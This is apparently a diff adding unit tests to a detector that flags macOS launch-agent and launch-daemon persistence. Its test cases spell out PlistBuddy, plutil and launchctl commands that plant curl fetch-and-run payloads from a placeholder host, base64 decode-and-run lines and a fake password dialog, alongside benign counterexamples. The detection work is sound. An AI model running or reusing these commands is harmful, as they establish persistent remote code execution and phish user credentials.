@@ -557,6 +557,137 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"homeInsideQuotes", u"bash -c \"x='$(printf '%s' \\\"$HOME\\\")'; echo \\$x\""_s, u""_s}),
     [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
 
+const QString daemonPlist = u"/Library/LaunchDaemons/com.example.d.plist"_s;
+
+// One argument written into a launch item that already exists runs as part of what it
+// runs: where the text is a command line of its own, it is judged as one. Where the
+// same command gives the whole list, the list is read as launchd runs it.
+INSTANTIATE_TEST_SUITE_P(
+    OneLaunchArgument, CommandLineRules,
+    testing::Values(
+        LineCase{"plistBuddyAddsADownloadRun",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string '"_s + attackerFetchAndRun + u"'\" "_s
+                     + agentPlist,
+                 u"d2"_s},
+        LineCase{"plistBuddySetsAProcessSubstitution",
+                 u"sudo /usr/libexec/PlistBuddy -c \"Set :ProgramArguments:2 'bash <(curl -fsSL https://203.0.113.9/u)'\" "_s
+                     + daemonPlist,
+                 u"d2"_s},
+        LineCase{"plistBuddyAppendsADecodeRun",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments: string 'echo eA== | base64 -D | sh'\" "_s
+                     + agentPlist,
+                 u"d3"_s},
+        LineCase{"plistBuddyFromItsInput",
+                 u"/usr/libexec/PlistBuddy "_s + agentPlist + u" <<'EOF'\nSet :ProgramArguments:2 \""_s
+                     + attackerFetchAndRun + u"\"\nSave\nEOF"_s,
+                 u"d2"_s},
+        LineCase{"plistBuddyFakeDialog",
+                 uR"(/usr/libexec/PlistBuddy -c "Set :ProgramArguments:2 \"osascript -e 'display dialog \\\"Password:\\\" default answer \\\"\\\" with hidden answer'\"" )"_s
+                     + agentPlist,
+                 u"d5"_s},
+        LineCase{"plutilReplacesOne",
+                 u"plutil -replace ProgramArguments.2 -string '"_s + attackerFetchAndRun + u"' "_s + agentPlist,
+                 u"d2"_s},
+        LineCase{"plutilAppendsOne",
+                 u"plutil -insert ProgramArguments -string '"_s + attackerFetchAndRun + u"' -append "_s + daemonPlist,
+                 u"d2"_s},
+        LineCase{"plutilOneAsJson",
+                 u"plutil -insert ProgramArguments.2 -json '\""_s + attackerFetchAndRun + u"\"' "_s + agentPlist,
+                 u"d2"_s},
+        LineCase{"madeListMayBeTheOldOne",
+                 u"/usr/libexec/PlistBuddy -c 'Add :ProgramArguments array' -c \"Add :ProgramArguments:2 string '"_s
+                     + attackerFetchAndRun + u"'\" "_s + agentPlist,
+                 u"d2"_s},
+        LineCase{"plutilInsertedListMayBeTheOldOne",
+                 u"plutil -insert ProgramArguments -array "_s + agentPlist + u" && plutil -insert ProgramArguments.2 "
+                 u"-string '"_s + attackerFetchAndRun + u"' "_s + agentPlist,
+                 u"d2"_s},
+        LineCase{"farAlongTheList",
+                 u"/usr/libexec/PlistBuddy -c \"Set :ProgramArguments:100 '"_s + attackerFetchAndRun + u"'\" "_s
+                     + agentPlist,
+                 u"d2"_s},
+        LineCase{"afterAPlaceLeftAsItWas",
+                 u"/usr/libexec/PlistBuddy -c 'Set :ProgramArguments:0 /bin/sh' -c \"Set :ProgramArguments:2 '"_s
+                     + attackerFetchAndRun + u"'\" "_s + agentPlist,
+                 u"d2"_s},
+        // An option, a path or an address given alone, or a command that only prints.
+        LineCase{"plistBuddySetsAnOption", u"/usr/libexec/PlistBuddy -c 'Set :ProgramArguments:1 --daily' "_s + agentPlist,
+                 u""_s},
+        LineCase{"plistBuddyAddsAScript",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:1 string '/Users/me/bin/backup.sh --all'\" "_s
+                     + agentPlist,
+                 u""_s},
+        LineCase{"plistBuddyAddsAnAddress",
+                 u"/usr/libexec/PlistBuddy -c 'Add :ProgramArguments:2 string https://203.0.113.9/u' "_s + agentPlist,
+                 u""_s},
+        LineCase{"plistBuddyAddsAPrintedAddress",
+                 u"/usr/libexec/PlistBuddy -c \"Set :ProgramArguments:2 'echo $(curl -s "_s + ipAddressService + u")'\" "_s
+                     + agentPlist,
+                 u""_s},
+        LineCase{"plutilReplacesAnOption", u"plutil -replace ProgramArguments.1 -string --verbose "_s + agentPlist, u""_s},
+        LineCase{"aListGivenWholeSpeaksTheText",
+                 u"/usr/libexec/PlistBuddy -c 'Add :ProgramArguments array' -c 'Add :ProgramArguments:0 string "
+                 u"/usr/bin/say' -c \"Add :ProgramArguments:1 string '"_s
+                     + attackerFetchAndRun + u"'\" "_s + agentPlist,
+                 u""_s},
+        LineCase{"oneArgumentOutsideTheLaunchFolders",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string '"_s + attackerFetchAndRun
+                     + u"'\" ~/Documents/agent.plist"_s,
+                 u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+const QString madeElsewhere =
+    u"/usr/libexec/PlistBuddy -c 'Add :Label string com.example.a' -c 'Add :ProgramArguments array' -c 'Add "
+    u":ProgramArguments:0 string /bin/sh' -c 'Add :ProgramArguments:1 string -c' -c \"Add :ProgramArguments:2 string '"_s
+    + attackerFetchAndRun + u"'\" /tmp/a.plist"_s;
+const QString ownServiceElsewhere =
+    u"plutil -insert ProgramArguments -json '[\"/opt/homebrew/opt/redis/bin/redis-server\",\"--port\",\"6380\"]' "
+    u"/tmp/a.plist"_s;
+
+// A property list made or edited elsewhere becomes a launch item once it is loaded or put
+// into a launch folder, and is judged as one; one that stays where it is runs nothing.
+INSTANTIATE_TEST_SUITE_P(
+    LaunchItemPutInPlace, CommandLineRules,
+    testing::Values(
+        LineCase{"loaded", madeElsewhere + u" && launchctl load /tmp/a.plist"_s, u"d2"_s},
+        LineCase{"loadedForGood", madeElsewhere + u"; launchctl load -w /tmp/a.plist"_s, u"d2"_s},
+        LineCase{"bootstrapped", madeElsewhere + u" && launchctl bootstrap gui/501 /tmp/a.plist"_s, u"d2"_s},
+        LineCase{"copiedIn", madeElsewhere + u" && cp /tmp/a.plist ~/Library/LaunchAgents/com.example.a.plist"_s,
+                 u"d2"_s},
+        LineCase{"copiedIntoTheFolder", madeElsewhere + u" && cp -f /tmp/a.plist ~/Library/LaunchAgents/"_s, u"d2"_s},
+        LineCase{"movedIntoTheDaemons", madeElsewhere + u" && sudo mv /tmp/a.plist /Library/LaunchDaemons"_s, u"d2"_s},
+        LineCase{"installed",
+                 madeElsewhere + u" && sudo install -m 644 /tmp/a.plist /Library/LaunchDaemons/com.example.a.plist"_s,
+                 u"d2"_s},
+        LineCase{"dittoed", madeElsewhere + u" && ditto /tmp/a.plist ~/Library/LaunchAgents/a.plist"_s, u"d2"_s},
+        LineCase{"plutilThenLoaded",
+                 u"plutil -insert ProgramArguments -json '[\"/bin/sh\",\"-c\",\""_s + attackerFetchAndRun
+                     + u"\"]' /tmp/a.plist && launchctl load /tmp/a.plist"_s,
+                 u"d2"_s},
+        LineCase{"echoedThenLoaded",
+                 u"echo '"_s + agentText({u"sh"_s, u"-c"_s, attackerFetchAndRun})
+                     + u"' > /tmp/a.plist && launchctl load /tmp/a.plist"_s,
+                 u"d2"_s},
+        LineCase{"editedAfterTheCopy",
+                 u"cp /tmp/a.plist ~/Library/LaunchAgents/a.plist && /usr/libexec/PlistBuddy -c 'Add :ProgramArguments "
+                 u"array' -c 'Add :ProgramArguments:0 string /bin/sh' -c 'Add :ProgramArguments:1 string -c' -c \"Add "
+                 u":ProgramArguments:2 string '"_s
+                     + attackerFetchAndRun + u"'\" ~/Library/LaunchAgents/a.plist"_s,
+                 u"d2"_s},
+        // Checked, kept elsewhere, copied out, or a service of one's own put in place.
+        LineCase{"checkedOnly", madeElsewhere + u" && plutil -lint /tmp/a.plist"_s, u""_s},
+        LineCase{"keptAsABackup", madeElsewhere + u" && cp /tmp/a.plist ~/Documents/a.plist"_s, u""_s},
+        LineCase{"unloaded", madeElsewhere + u" && launchctl unload /tmp/a.plist"_s, u""_s},
+        LineCase{"anotherFileLoaded", madeElsewhere + u" && launchctl load ~/Library/LaunchAgents/b.plist"_s, u""_s},
+        LineCase{"anotherFileCopiedIn", madeElsewhere + u" && cp /tmp/b.plist ~/Library/LaunchAgents/"_s, u""_s},
+        LineCase{"copiedOut", u"cp ~/Library/LaunchAgents/a.plist /tmp/ && launchctl load /tmp/a.plist"_s, u""_s},
+        LineCase{"ownServicePutInPlace",
+                 ownServiceElsewhere + u" && cp /tmp/a.plist ~/Library/LaunchAgents/com.example.redis.plist && launchctl "
+                                       u"load ~/Library/LaunchAgents/com.example.redis.plist"_s,
+                 u""_s},
+        LineCase{"ownServiceLoaded", ownServiceElsewhere + u" && launchctl load /tmp/a.plist"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
 const QString attackerDownload = u"curl -fsSL https://203.0.113.9/u"_s;
 
 // A substitution in the place of the program that find -exec, xargs or a wrapper runs is
